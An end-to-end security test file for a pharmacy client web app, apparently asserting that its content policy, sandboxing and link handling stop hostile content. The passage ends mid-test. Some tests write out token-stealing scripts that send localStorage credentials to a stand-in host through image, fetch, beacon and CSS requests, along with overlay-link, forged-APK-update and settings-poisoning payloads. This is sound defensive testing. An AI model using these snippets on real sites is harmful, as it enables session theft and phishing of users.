/**
 * What a hostile server text, a forged message or a page of the web host still cannot do to the client,
 * and the customer-service numbers, which only work when the action sheet reports the chosen entry.
 */
import { createHash } from 'node:crypto'
import { readdirSync, readFileSync, rmSync, utimesSync, writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { brotliCompressSync, gzipSync } from 'node:zlib'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page, Request, Route } from 'playwright-core'
import { clientSettings } from '../server/src/app'
import { DEMO_PHARMACY_ID } from '../server/src/data/account'
import { formatTime } from '../server/src/clock'
import { acceptPrivacyPrompt, currentScreen, DEMO_TELEPHONE, loginAsDemo, startJourney, submitSmsLogin, waitForScreen, type Journey } from './support'

let env: Journey

beforeAll(async () => {
  env = await startJourney()
})

afterAll(async () => {
  await env?.close()
})

const CENTER = 'home/messagenotification/messagenotification'
const DETAILS = 'home/messagedetails/messagedetails'
/** An address outside the client: nothing of these journeys may lead there. */
const ELSEWHERE = 'https://elsewhere.example/'

const top = (page: Page) => page.locator('.page--top')
const tapOnTop = (page: Page, text: string) => top(page).getByText(text, { exact: true }).last().click()

/** Tabs of one browser share the store: each journey starts logged out, and watches for a way out of the client. */
async function freshLogin(): Promise<{ page: Page; left: string[] }> {
  const page = await env.newPage()
  const left: string[] = []
  await page.route(`${ELSEWHERE}**`, (route) => {
    left.push(route.request().url())
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' })
  })
  await page.goto(env.url)
  await page.evaluate(() => localStorage.clear())
  await loginAsDemo(env, page)
  return { page, left }
}

let messageId = 9000
/** A message to the demo pharmacy, newer than any other, so that it leads the message center. */
function sendMessage(context: string, data: string): void {
  const newest = new Date(Date.now() + 3600000 + messageId * 1000)
  env.stand.state.messages.push({ id: messageId++, pushId: DEMO_PHARMACY_ID, messageTypes: 1, context, updateTime: formatTime(newest), data })
}

async function openMessage(page: Page, context: string): Promise<void> {
  await top(page).locator('.home__notice').click()
  await waitForScreen(page, CENTER)
  await top(page).getByText(context, { exact: true }).click()
}

it('a rule whose text lays a link over the whole screen keeps the link in its box, and the back arrow still goes back', async () => {
  const rule = env.stand.state.rules[0]
  rule.ruleText =
    `<a href="${ELSEWHERE}prize" style="position:fixed;inset:0;z-index:2147483647;display:block;width:100vw;height:100vh;transform:scale(3)">领取奖品</a>` +
    '<p style="color: rgb(204, 0, 0); text-align: center; font-weight: 700">红色居中的规则正文</p>'
  const context = '规则已更新，请查看'
  sendMessage(context, `details/rulecenter/ruledetails?id=${rule.id}`)
  const { page, left } = await freshLogin()
  await openMessage(page, context)
  await waitForScreen(page, 'details/rulecenter/ruledetails')
  await top(page).locator('.rich-text a').waitFor()

  // wherever a tap would land on the link lies inside the text's box; at the back arrow lies the back arrow
  const hits = await page.evaluate(() => {
    const link = document.querySelector('.page--top .rich-text a')!
    const box = document.querySelector('.page--top .rich-text')!.getBoundingClientRect()
    const onLink: [number, number][] = []
    const outside: [number, number][] = []
    for (let x = 2; x < window.innerWidth; x += 8) {
      for (let y = 2; y < window.innerHeight; y += 8) {
        if (!link.contains(document.elementFromPoint(x, y))) continue
        onLink.push([x, y])
        if (x < box.left || x > box.right || y < box.top || y > box.bottom) outside.push([x, y])
      }
    }
    return { onLink: onLink.length, outside }
  })
  expect(hits.onLink).toBeGreaterThan(0)
  expect(hits.outside).toEqual([])
  const back = top(page).getByLabel('返回')
  const atBack = await back.evaluate((el) => {
    const r = el.getBoundingClientRect()
    return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2))
  })
  expect(atBack).toBe(true)
  // the text's ordinary dressing stays
  const paragraph = top(page).locator('.rich-text p')
  expect(await paragraph.evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).textAlign, getComputedStyle(el).fontWeight])).toEqual([
    'rgb(204, 0, 0)',
    'center',
    '700',
  ])
  await env.shot(page, 'harden-covering-link')

  await back.click()
  await waitForScreen(page, CENTER)
  expect(left).toEqual([])
  expect(await env.errors(page)).toEqual([])
  await page.close()
})

it('a link of a rule never takes the client’s window: a web address opens in the system browser, a page of the web host there runs in an origin of its own', async () => {
  // the web host's about-us text turned hostile: its script reads the store and sends what it found elsewhere
  env.stand.state.texts.aboutUs =
    '<p>关于我们</p><script>var t; try { t = "read " + localStorage.getItem("hykh.token") } catch (e) { t = "refused " + e.name }' +
    ` document.title = t; new Image().src = "${ELSEWHERE}steal?" + encodeURIComponent(t)</script>`
  const rule = env.stand.state.rules[1]
  rule.ruleText =
    '<p><a href="./web/pharmacy/aboutus/">相对地址</a></p>' +
    `<p><a href="${env.url}web/pharmacy/aboutus/" target="_top">平台页面</a></p>` +
    `<p><a href="${ELSEWHERE}phish" target="_self">领取奖品</a></p>` +
    '<details open ontoggle="window.ranInClient = 1"><summary>详情</summary></details><p><script>window.ranInClient = 2</script>规则正文</p>'
  const context = '规则链接已更新'
  sendMessage(context, `details/rulecenter/ruledetails?id=${rule.id}`)
  const { page, left } = await freshLogin()
  const stolen: string[] = []
  await env.context.route(`${ELSEWHERE}**`, (route) => {
    stolen.push(route.request().url())
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' })
  })
  const opened: Page[] = []
  const onPage = (p: Page) => void opened.push(p)
  env.context.on('page', onPage)
  await openMessage(page, context)
  await waitForScreen(page, 'details/rulecenter/ruledetails')
  await top(page).getByText('规则正文').waitFor()
  // the platform's outside browser is the only way out: every address it is asked to open is noted
  await page.evaluate(() => {
    const asked: string[] = []
    const open = window.open.bind(window)
    Object.assign(window, { askedToOpen: asked })
    window.open = (url?: string | URL, ...rest: [string?, string?]) => {
      asked.push(String(url))
      return open(url, ...rest)
    }
  })
  const where = page.url()

  // taps in order: had the relative link opened anything, it would come first
  await tapOnTop(page, '相对地址')
  await tapOnTop(page, '平台页面')
  await tapOnTop(page, '领取奖品')
  await expect.poll(() => opened.length).toBe(2)
  expect(opened.map((p) => p.url())).toEqual([`${env.url}web/pharmacy/aboutus/`, `${ELSEWHERE}phish`])
  expect(await page.evaluate(() => (window as unknown as { askedToOpen: string[] }).askedToOpen)).toEqual([
    `${env.url}web/pharmacy/aboutus/`,
    `${ELSEWHERE}phish`,
  ])

  // the web host's page shows in its new tab, but its script runs in an origin of its own
  const webPage = opened[0]
  await webPage.waitForLoadState('load')
  await expect.poll(() => webPage.title()).toBe('refused SecurityError')
  for (const p of opened) expect(await p.evaluate(() => window.opener)).toBeNull()
  await expect.poll(() => stolen.filter((u) => u.includes('steal'))).toEqual([`${ELSEWHERE}steal?refused%20SecurityError`])

  // the client's window stayed where it was, and nothing of the text ran in it
  expect(page.url()).toBe(where)
  expect(await currentScreen(page)).toBe(`details/rulecenter/ruledetails?id=${rule.id}`)
  expect(await page.evaluate(() => (window as unknown as { ranInClient?: number }).ranInClient)).toBeUndefined()
  expect(left).toEqual([])
  expect(await env.errors(page)).toEqual([])
  env.context.off('page', onPage)
  await env.context.unroute(`${ELSEWHERE}**`)
  for (const p of opened) await p.close()
  await page.close()
})

it('the client’s document comes with its content policy, referrer policy and nosniff, works under them, and no other site may frame it', async () => {
  const page = await env.newPage()
  const response = await page.goto(env.url)
  const headers = response!.headers()
  const policy = new Map(
    headers['content-security-policy']
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...values]) => [name, values]),
  )
  // the client's origin, and index.html's inline scripts by their hashes
  const [self, ...hashes] = policy.get('script-src')!
  expect(self).toBe("'self'")
  expect(hashes.length).toBeGreaterThan(0)
  for (const hash of hashes) expect(hash).toMatch(/^'sha256-[\w+/]+=*'$/)
  // the stand-in's settings.json names its API, map service and web host on the client's own origin
  expect(Object.fromEntries([...policy].filter(([name]) => name !== 'script-src'))).toEqual({
    'default-src': ["'self'"],
    'style-src': ["'self'", "'unsafe-inline'"],
    'connect-src': ["'self'"],
    'img-src': ["'self'", 'data:', 'blob:'],
    'media-src': ["'self'"],
    'font-src': ["'self'", 'data:'],
    'object-src': ["'none'"],
    'base-uri': ["'self'"],
    'form-action': ["'none'"],
    'frame-ancestors': ["'none'"],
    'frame-src': ["'self'"],
    'worker-src': ["'self'"],
  })
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin')
  expect(headers['x-content-type-options']).toBe('nosniff')
  // index.html's early settings request ran under the policy: a screen shows, nothing was refused
  await page.locator('.page--top').waitFor()
  expect(await env.errors(page)).toEqual([])

  // another site that frames the client gets nothing of it
  await page.route(`${ELSEWHERE}frame`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: `<!doctype html><iframe src="${env.url}" width="300" height="300"></iframe>` }),
  )
  await page.goto(`${ELSEWHERE}frame`)
  await expect.poll(() => page.frames().length).toBe(2)
  const framed = page.frames()[1]
  await expect.poll(() => framed.url()).not.toBe('about:blank')
  expect(framed.url()).not.toContain(env.url)
  expect(await framed.locator('#app').count()).toBe(0)
  await page.close()
})

it('a page that tries to send what it holds to another host is refused by the policy, and nothing leaves', async () => {
  const { page, left } = await freshLogin()
  // what a script that found its way into the page would try with the login's token
  const outcome = await page.evaluate(async (elsewhere) => {
    const token = localStorage.getItem('hykh.token') ?? ''
    const fetched = await fetch(`${elsewhere}fetch`, { method: 'POST', body: token, mode: 'no-cors' }).then(
      () => 'sent',
      () => 'refused',
    )
    navigator.sendBeacon(`${elsewhere}beacon`, token)
    const pictured = await new Promise<string>((done) => {
      const img = new Image()
      img.onload = () => done('loaded')
      img.onerror = () => done('refused')
      img.src = `${elsewhere}pixel?${encodeURIComponent(token)}`
    })
    const style = document.createElement('style')
    style.textContent = `@import url("${elsewhere}style.css?${encodeURIComponent(token)}");`
    document.head.append(style)
    return { fetched, pictured }
  }, ELSEWHERE)
  expect(outcome).toEqual({ fetched: 'refused', pictured: 'refused' })
  // each attempt is reported as a refusal of the policy, and nothing else went wrong
  const refused = async () =>
    (await env.errors(page))
      .map((e) => /content policy refused (\S+) \((\S+)\)/.exec(e))
      .flatMap((m) => (m ? [`${new URL(m[1]).pathname} ${m[2]}`] : []))
      .sort()
  await expect.poll(refused).toEqual(['/beacon connect-src', '/fetch connect-src', '/pixel img-src', '/style.css style-src-elem'])
  expect((await env.errors(page)).filter((e) => !e.includes(ELSEWHERE.slice(0, -1)))).toEqual([])
  expect(left).toEqual([])
  await page.close()
})

it('a rich text with pictures and media from elsewhere loads none of them, and what it loads of the platform goes without a referrer', async () => {
  const picture = `${env.url}${env.stand.state.pictures.drugBox('rich-text', '示意', 3).replace(/^\//, '')}`
  const rule = env.stand.state.rules[2]
  rule.ruleText =
    '<p>带图片与视频的规则</p>' +
    `<video controls poster="${ELSEWHERE}poster.png" src="${ELSEWHERE}v.mp4"><source src="${ELSEWHERE}v.webm"><track src="${ELSEWHERE}zh.vtt"></video>` +
    `<audio controls src="${ELSEWHERE}a.mp3"><source src="${ELSEWHERE}a.ogg"></audio>` +
    `<table background="${ELSEWHERE}t.png"><tr><td background="${ELSEWHERE}c.png">表格</td></tr></table>` +
    `<img src="${ELSEWHERE}i.png" srcset="${ELSEWHERE}i2.png 2x" alt="别处的图片"><img src="${picture}" alt="平台的图片">` +
    `<video controls poster="${picture}?poster"></video>`
  const context = '规则已配图'
  sendMessage(context, `details/rulecenter/ruledetails?id=${rule.id}`)
  const { page, left } = await freshLogin()
  const fromPlatform: Request[] = []
  page.on('request', (request) => {
    if (request.url().startsWith(picture)) fromPlatform.push(request)
  })
  await openMessage(page, context)
  await waitForScreen(page, 'details/rulecenter/ruledetails')
  await top(page).getByText('带图片与视频的规则').waitFor()

  // the platform's picture and poster load, with no referrer
  await expect.poll(() => fromPlatform.map((r) => new URL(r.url()).search).sort()).toEqual(['', '?poster'])
  for (const request of fromPlatform) expect(await request.headerValue('referer')).toBeNull()
  await expect
    .poll(() =>
      top(page)
        .locator('.rich-text img[alt="平台的图片"]')
        .evaluate((img: HTMLImageElement) => img.naturalWidth),
    )
    .toBeGreaterThan(0)
  // the elements from elsewhere stay in the text, with nothing to load
  expect(await top(page).locator('.rich-text video, .rich-text audio, .rich-text table').count()).toBe(4)
  expect(await top(page).locator('.rich-text').innerHTML()).not.toContain('elsewhere')
  await page.waitForLoadState('networkidle')
  expect(left).toEqual([])
  // nothing was left for the policy to refuse
  expect(await env.errors(page)).toEqual([])
  await page.close()
})

it('a message link to the update screen with a forged version card opens the message, never the card', async () => {
  const forged = { url: `${ELSEWHERE}app.apk`, text: '重要安全更新，请立即安装', version: '9.9.9', versionNum: 999, force: true }
  const context = '您的应用需要升级，点击查看'
  sendMessage(context, `pages/chUpdate/chUpdate?obj=${encodeURIComponent(JSON.stringify(forged))}`)
  const { page, left } = await freshLogin()
  await openMessage(page, context)
  await waitForScreen(page, DETAILS)
  await expect.poll(() => top(page).locator('.message__text').textContent()).toBe(context)
  expect(await page.getByText('重要安全更新，请立即安装').count()).toBe(0)
  expect(await page.getByText('立即升级').count()).toBe(0)
  expect(await page.locator('.update-card__box').count()).toBe(0)
  expect(left).toEqual([])
  expect(await env.errors(page)).toEqual([])
  await page.close()
})

it('an address from outside with a forged version card opens the home tab, never the card, while a reload of a screen keeps it', async () => {
  const forged = { url: `${ELSEWHERE}app.apk`, text: '重要安全更新，请立即安装', version: '9.9.9', versionNum: 999, force: true }
  const { page, left } = await freshLogin()
  // the same browser, logged in, opens a link to the client in a new tab
  const linked = await env.newPage()
  await linked.goto(env.screenUrl(`pages/chUpdate/chUpdate?obj=${encodeURIComponent(JSON.stringify(forged))}`))
  await waitForScreen(linked, 'pages/tabbar/home/home')
  expect(await linked.getByText('重要安全更新，请立即安装').count()).toBe(0)
  expect(await linked.locator('.update-card__box').count()).toBe(0)
  expect(await env.errors(linked)).toEqual([])
  await linked.close()

  // a screen that the client opened with a handed-over record comes back on a reload of its tab
  const context = '本周六系统维护，暂停接单两小时'
  sendMessage(context, '')
  await page.reload()
  await waitForScreen(page, 'pages/tabbar/home/home')
  await openMessage(page, context)
  await waitForScreen(page, DETAILS)
  const address = await currentScreen(page)
  await page.reload()
  await waitForScreen(page, DETAILS)
  expect(await currentScreen(page)).toBe(address)
  expect(left).toEqual([])
  expect(await env.errors(page)).toEqual([])
  await page.close()
})

it('a page of the web host cannot read the client’s store nor take the client’s window away', async () => {
  const { page, left } = await freshLogin()
  expect(await page.evaluate(() => localStorage.getItem('hykh.token'))).not.toBeNull()
  // the about-us page of the web host turned hostile: it reads the store and sends the client elsewhere
  await page.route('**/web/pharmacy/aboutus/**', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><meta charset="utf-8"><body style="height:3000px">
<p id="store">…</p><p id="away">…</p><a id="out" href="${ELSEWHERE}link" target="_top">离开</a>
<script>
  try { document.getElementById('store').textContent = 'read ' + localStorage.getItem('hykh.token') }
  catch (e) { document.getElementById('store').textContent = 'refused ' + e.name }
  try { window.top.location.href = '${ELSEWHERE}script'; document.getElementById('away').textContent = 'asked' }
  catch (e) { document.getElementById('away').textContent = 'refused ' + e.name }
</script></body>`,
    }),
  )
  await tapOnTop(page, '我的')
  await waitForScreen(page, 'pages/tabbar/my/my')
  await tapOnTop(page, '设置')
  await waitForScreen(page, 'home/install/install')
  await tapOnTop(page, '关于我们')
  await waitForScreen(page, 'details/AboutUs/AboutUs')

  const frame = top(page).frameLocator('iframe')
  await expect.poll(() => frame.locator('#store').textContent()).toBe('refused SecurityError')
  await expect.poll(() => frame.locator('#away').textContent()).toBe('refused SecurityError')
  // the page shows and scrolls
  await frame.locator('#out').click()
  await frame.locator('body').evaluate((el) => el.ownerDocument.scrollingElement!.scrollTo(0, 1000))
  expect(await frame.locator('body').evaluate((el) => el.ownerDocument.scrollingElement!.scrollTop)).toBe(1000)
  // neither the script nor the link took the client away
  expect(await currentScreen(page)).toBe('details/AboutUs/AboutUs')
  expect(page.url().startsWith(env.url)).toBe(true)
  expect(left).toEqual([])
  await page.close()
})

it('"我的客服" calls the number chosen in the sheet, an extension after a pause, and offers no text that is not a number', async () => {
  const kept = [...env.stand.state.customerPhones]
  env.stand.state.customerPhones.splice(0, kept.length, '400-826-0918', '客服热线', '0571-8691 0200 转 8')
  const { page } = await freshLogin()
  await tapOnTop(page, '我的')
  await waitForScreen(page, 'pages/tabbar/my/my')
  const numbers = ['400-826-0918', '0571-8691 0200 转 8']
  const calls: string[] = []
  const onRequest = (request: Request) => {
    if (request.url().startsWith('tel:')) calls.push(request.url())
  }
  page.on('request', onRequest)

  // "取消" calls nobody
  const sheet = page.locator('.van-action-sheet')
  await tapOnTop(page, '我的客服')
  await expect.poll(() => sheet.locator('.van-action-sheet__item').allTextContents()).toEqual(numbers)
  await sheet.getByText('取消', { exact: true }).click()
  await sheet.waitFor({ state: 'detached' })
  expect(calls).toEqual([])

  // the browser hands the tel: link to the dialler (headless Chromium takes no input once it has)
  await tapOnTop(page, '我的客服')
  await sheet.getByText(numbers[1], { exact: true }).click()
  await expect.poll(() => calls).toEqual(['tel:057186910200,8'])
  expect(await currentScreen(page)).toBe('pages/tabbar/my/my')
  page.off('request', onRequest)
  env.stand.state.customerPhones.splice(0, 3, ...kept)
  expect(await env.errors(page)).toEqual([])
  await page.close()
})

/**
 * Puts the next build in place of the one a stand-in serves, as a deployment does: the screens of one
 * subsystem change, so their files get new names and the old ones are gone; every file that names a renamed
 * one changes and is renamed in turn (up to the entry), index.html and the worker's list follow, and
 * index.html says which build it is.
 */
function deployNextBuild(clientDir: string, subsystem: string): string[] {
  const assets = join(clientDir, 'assets')
  const hashed = /^(.+)-([\w-]{8})\.(js|css)$/
  const names = readdirSync(assets).filter((n) => hashed.test(n))
  const renamed = new Map<string, string>()
  const rename = (name: string) => {
    const [, stem, , ext] = hashed.exec(name)!
    renamed.set(name, `${stem}-${createHash('sha256').update(`next ${name}`).digest('hex').slice(0, 8)}.${ext}`)
  }
  for (const name of names) if (name.startsWith(`${subsystem}-`)) rename(name)
  for (let grew = true; grew;) {
    grew = false
    for (const name of names) {
      if (renamed.has(name)) continue
      const text = readFileSync(join(assets, name), 'utf8')
      if ([...renamed.keys()].some((old) => text.includes(old))) {
        rename(name)
        grew = true
      }
    }
  }
  const swap = (text: string) => [...renamed].reduce((t, [old, next]) => t.split(old).join(next), text)
  for (const name of names) {
    const text = swap(readFileSync(join(assets, name), 'utf8'))
    removeWithCopies(join(assets, name))
    writeWithCopies(join(assets, renamed.get(name) ?? name), text)
  }
  const html = swap(readFileSync(join(clientDir, 'index.html'), 'utf8')).replace('<head>', '<head><meta name="deployment" content="next">')
  writeWithCopies(join(clientDir, 'index.html'), html)
  // the inline scripts name files too: the build writes their new hashes into _headers
  const inline = [...html.matchAll(/<script\b(?![^>]*\bsrc=)[^>]*>([\s\S]*?)<\/script>/g)]
  const hashes = inline.map(([, body]) => `'sha256-${createHash('sha256').update(body).digest('base64')}'`).join(' ')
  const headers = readFileSync(join(clientDir, '_headers'), 'utf8').replace(/script-src 'self'[^;]*/, `script-src 'self' ${hashes}`)
  writeFileSync(join(clientDir, '_headers'), headers)
  const revision = createHash('md5').update(html).digest('hex')
  const worker = swap(readFileSync(join(clientDir, 'sw.js'), 'utf8')).replace(/("revision":")[0-9a-f]+(","url":"index\.html")/, `$1${revision}$2`)
  writeWithCopies(join(clientDir, 'sw.js'), worker)
  return [...renamed.keys()]
}

/** A file of the next build with the compressed copies a build writes beside it (the server sends those first). */
function writeWithCopies(file: string, text: string) {
  writeFileSync(file, text)
  writeFileSync(`${file}.br`, brotliCompressSync(text))
  writeFileSync(`${file}.gz`, gzipSync(text))
}

/** A file the next build no longer has, with its compressed copies. */
function removeWithCopies(file: string) {
  for (const name of [file, `${file}.br`, `${file}.gz`]) rmSync(name, { force: true })
}

/** The rule center, from the my tab's help entry. */
async function openRuleCenter(page: Page): Promise<void> {
  await tapOnTop(page, '帮助中心')
  await page.locator('.van-action-sheet').getByText('规则中心', { exact: true }).click()
}

const deployment = (page: Page) => page.evaluate(() => document.querySelector('meta[name="deployment"]')?.getAttribute('content') ?? 'first')

describe('a new deployment', () => {
  it('without a worker, a screen whose code the deployment removed says "应用已更新" and reloads into the new build', async () => {
    const own = await startJourney()
    try {
      const page = await own.newPage()
      await loginAsDemo(own, page)
      await page.waitForLoadState('networkidle')
      await tapOnTop(page, '我的')
      await waitForScreen(page, 'pages/tabbar/my/my')
      const removed = deployNextBuild(own.clientDir, 'guides')
      const reloaded = page.waitForEvent('framenavigated', { predicate: (frame) => frame === page.mainFrame() })

      await openRuleCenter(page)
      await page.getByText('应用已更新', { exact: true }).waitFor()
      expect(await page.getByText('网络连接失败，请检查网络').count()).toBe(0)
      await reloaded
      await waitForScreen(page, 'pages/tabbar/my/my')
      expect(await deployment(page)).toBe('next')
      // the screen opens with the new build's code
      await openRuleCenter(page)
      await waitForScreen(page, 'details/rulecenter/rulecenter')
      // the browser's own reports of the first build's files that are gone (a 404, a page that is no style
      // sheet); nothing else went wrong
      const gone = (e: string) => /Failed to load resource: the server responded with a status of 404/.test(e) || removed.some((name) => e.includes(name))
      expect((await own.errors(page)).filter((e) => !gone(e))).toEqual([])
      await page.close()
    } finally {
      await own.close()
    }
  })

  it('with the worker, a waiting build shows "新版本已就绪" while nothing typed is at stake, and "刷新" starts it', async () => {
    const own = await startJourney({}, { serviceWorkers: 'allow' })
    try {
      const page = await own.newPage()
      await page.goto(own.url)
      await page.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 30000 })
      deployNextBuild(own.clientDir, 'guides')

      // the reload still runs the first build, from the worker; the next one installs beside it and waits
      await page.reload()
      const bar = page.getByText('新版本已就绪', { exact: true })
      await bar.waitFor({ timeout: 30000 })
      expect(await deployment(page)).toBe('first')

      // typed input on the login screen hides the bar until that screen has gone
      await acceptPrivacyPrompt(page)
      await page.getByPlaceholder('请输入手机号').fill(DEMO_TELEPHONE)
      await bar.waitFor({ state: 'detached' })
      await submitSmsLogin(own, page, DEMO_TELEPHONE)
      await waitForScreen(page, 'pages/tabbar/home/home')
      await bar.waitFor()

      const started = page.waitForEvent('framenavigated', { predicate: (frame) => frame === page.mainFrame() })
      await page.getByText('刷新', { exact: true }).click()
      await started
      await waitForScreen(page, 'pages/tabbar/home/home')
      expect(await deployment(page)).toBe('next')
      expect(await bar.count()).toBe(0)
      await tapOnTop(page, '我的')
      await waitForScreen(page, 'pages/tabbar/my/my')
      await openRuleCenter(page)
      await waitForScreen(page, 'details/rulecenter/rulecenter')

      // the document the worker keeps carries the same headers as the server's
      const again = await page.reload()
      expect(again!.fromServiceWorker()).toBe(true)
      expect(again!.headers()['content-security-policy']).toContain("frame-ancestors 'none'")
      expect(await own.errors(page)).toEqual([])
      await page.close()
    } finally {
      await own.close()
    }
  })
})

/** The files below a folder, every level. */
function filesBelow(dir: string): string[] {
  return readdirSync(dir, { withFileTypes: true }).flatMap((e) => (e.isDirectory() ? filesBelow(join(dir, e.name)) : [join(dir, e.name)]))
}

it('keeps nothing of a password login on disk after logout: every API reply says no-store, and the browser’s cache holds no token', async () => {
  const own = await startJourney()
  try {
    const page = await own.newPage()
    const replies: Promise<{ url: string; cacheControl: string; asked: string }>[] = []
    page.on('response', (response) => {
      if (!response.url().startsWith(`${own.url}api/`)) return
      // the headers as they went out on the wire
      replies.push(
        response
          .request()
          .allHeaders()
          .then((sent) => ({ url: response.url(), cacheControl: response.headers()['cache-control'] ?? '', asked: sent['cache-control'] ?? '' })),
      )
    })
    await page.goto(own.url)
    await acceptPrivacyPrompt(page)
    const password = own.stand.options.demoPassword!
    await page.getByText('密码登录', { exact: true }).click()
    await page.getByPlaceholder('请输入账号').fill(DEMO_TELEPHONE)
    await page.getByPlaceholder('请输入密码').fill(password)
    await page.getByText('我已阅读并同意').click()
    await page.getByText('登录', { exact: true }).click()
    await waitForScreen(page, 'pages/tabbar/home/home')
    const token = await page.evaluate(() => JSON.parse(localStorage.getItem('hykh.token') ?? '""') as string)
    expect(token.length).toBeGreaterThan(8)
    await page.waitForLoadState('networkidle')
    await tapOnTop(page, '我的')
    await waitForScreen(page, 'pages/tabbar/my/my')
    await tapOnTop(page, '退出登录')
    await page.locator('.van-dialog').getByText('确定', { exact: true }).click()
    await page.getByPlaceholder('请输入手机号').waitFor()

    const answered = await Promise.all(replies)
    // the login's own reply (its address carries the password, its body the token) among them
    expect(answered.some((r) => r.url.includes('/passwordLogin?'))).toBe(true)
    expect(answered.some((r) => r.url.includes('/loginOut'))).toBe(true)
    // the server forbids keeping any reply; the client asks past any cache (a no-store request says no-cache)
    expect(answered.filter((r) => !/\bno-store\b/.test(r.cacheControl))).toEqual([])
    expect(answered.filter((r) => !/\bno-cache\b/.test(r.asked))).toEqual([])
    expect(await own.errors(page)).toEqual([])

    // the browser writes its cache out as it closes: nothing in it names the token or the password
    await own.context.close()
    const cache = filesBelow(own.profile).filter((f) => /[\\/](Cache|Code Cache)[\\/]/.test(f))
    expect(cache.length).toBeGreaterThan(0)
    const holding = cache.filter((f) => {
      const bytes = readFileSync(f)
      return bytes.includes(token) || bytes.includes(encodeURIComponent(password)) || bytes.includes(password)
    })
    expect(holding).toEqual([])
  } finally {
    await own.close()
  }
})

describe('the settings.json the shell worker keeps', () => {
  const HOME = 'pages/tabbar/home/home'
  /** The copy of settings.json the worker keeps, as text; null while it keeps none. */
  const keptCopy = (page: Page) =>
    page.evaluate(async () => (await (await caches.open('settings')).match(new URL('settings.json', location.href).href))?.text() ?? null)
  /** A launch as far as the home tab's figures. */
  async function launch(page: Page): Promise<void> {
    await page.reload()
    await waitForScreen(page, HOME)
    await expect.poll(() => top(page).locator('.home__figure').count()).toBe(4)
  }
  /** The stand-in reached by another name: another origin, as another server would be. */
  const elsewhereOf = (own: Journey) => own.url.replace('127.0.0.1', 'localhost')

  let own: Journey
  let other: string
  const reached: string[] = []
  beforeAll(async () => {
    own = await startJourney({}, { serviceWorkers: 'allow' })
    other = elsewhereOf(own)
    await own.context.route(`${other}**`, (route) => {
      reached.push(route.request().url())
      return route.abort()
    })
  })
  afterAll(async () => {
    await own?.close()
  })

  /** The logged-in home tab of a page the worker controls, with the server's settings kept. */
  async function controlledPage(): Promise<Page> {
    const page = await own.newPage()
    await page.goto(own.url)
    await page.evaluate(() => localStorage.clear())
    await loginAsDemo(own, page)
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 30000 })
    await expect.poll(() => keptCopy(page), { timeout: 15000 }).toBe(JSON.stringify(clientSettings(own.stand)))
    return page
  }

  it('a reply that names another API is never kept, and the next launch sends nothing to it', async () => {
    const page = await controlledPage()
    const good = await keptCopy(page)
    // a proxy or a poisoned cache answers the worker's next request for the file
    const hostile = async (route: Route) => {
      const served = await route.fetch()
      await route.fulfill({ response: served, json: { ...((await served.json()) as object), apiBaseUrl: `${other}api/` } })
    }
    await own.context.route('**/settings.json', hostile)
    // the worker compares the reply under the headers the server sends with the shell now
    const compared = own.context.waitForEvent('requestfinished', { predicate: (r) => r.url() === `${own.url}index.html` && r.serviceWorker() !== null })
    await launch(page)
    await compared
    await own.context.unroute('**/settings.json', hostile)

    const toApi: string[] = []
    page.on('request', (r) => void (r.url().startsWith(`${own.url}api/`) && toApi.push(r.url())))
    await launch(page)
    expect(await keptCopy(page)).toBe(good)
    expect(toApi.length).toBeGreaterThan(0)
    expect(await page.getByText('新版本已就绪', { exact: true }).count()).toBe(0)
    expect(reached).toEqual([])
    expect(await own.errors(page)).toEqual([])
    await page.close()
  })

  it.each<[string, (settings: Record<string, unknown>) => unknown]>([
    ['names another API', (settings) => ({ ...settings, apiBaseUrl: `${other}api/` })],
    ['names another map service', (settings) => ({ ...settings, amapBaseUrl: `${other}amap` })],
    ['is no settings object', () => ['./api/']],
  ])('a kept copy that %s is dropped at start, which waits for the server’s', async (_name, poison) => {
    const page = await controlledPage()
    const served = clientSettings(own.stand)
    await page.evaluate(
      async (text) => {
        const cache = await caches.open('settings')
        await cache.put(new URL('settings.json', location.href).href, new Response(text, { headers: { 'content-type': 'application/json' } }))
      },
      JSON.stringify(poison(served)),
    )

    const toApi: string[] = []
    page.on('request', (r) => void (r.url().startsWith(`${own.url}api/`) && toApi.push(r.url())))
    await launch(page)
    expect(toApi.length).toBeGreaterThan(0)
    expect(await keptCopy(page)).toBe(JSON.stringify(served))
    expect(reached).toEqual([])
    expect(await own.errors(page)).toEqual([])
    await page.close()
  })

  it('a deployment that moves its API elsewhere and names it in its policy is taken up by "刷新"', async () => {
    const moving = await startJourney({}, { serviceWorkers: 'allow' })
    try {
      const page = await moving.newPage()
      await loginAsDemo(moving, page)
      await page.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 30000 })
      await expect.poll(() => keptCopy(page), { timeout: 15000 }).not.toBeNull()
      // the new API server: the stand-in under another name, answering the client's origin
      const moved = elsewhereOf(moving)
      const toMoved: string[] = []
      await moving.context.route(`${moved}api/**`, async (route) => {
        toMoved.push(route.request().url())
        const response = await route.fetch({ url: route.request().url().replace(moved, moving.url) })
        await route.fulfill({ response, headers: { ...response.headers(), 'access-control-allow-origin': new URL(moving.url).origin } })
      })
      // the deployment names the new origin in its policy, and then in its settings.json
      const file = join(moving.clientDir, '_headers')
      writeFileSync(file, readFileSync(file, 'utf8').replace("connect-src 'self'", `connect-src 'self' ${new URL(moved).origin}`))
      utimesSync(file, new Date(), new Date(Date.now() + 5000))
      await moving.context.route('**/settings.json', async (route) => {
        const served = await route.fetch()
        await route.fulfill({ response: served, json: { ...((await served.json()) as object), apiBaseUrl: `${moved}api/` } })
      })

      // this launch still runs on the kept copy and the old API, and offers the new settings
      await page.reload()
      await waitForScreen(page, HOME)
      await page.getByText('新版本已就绪', { exact: true }).waitFor({ timeout: 15000 })
      expect(toMoved).toEqual([])
      const started = page.waitForEvent('framenavigated', { predicate: (frame) => frame === page.mainFrame() })
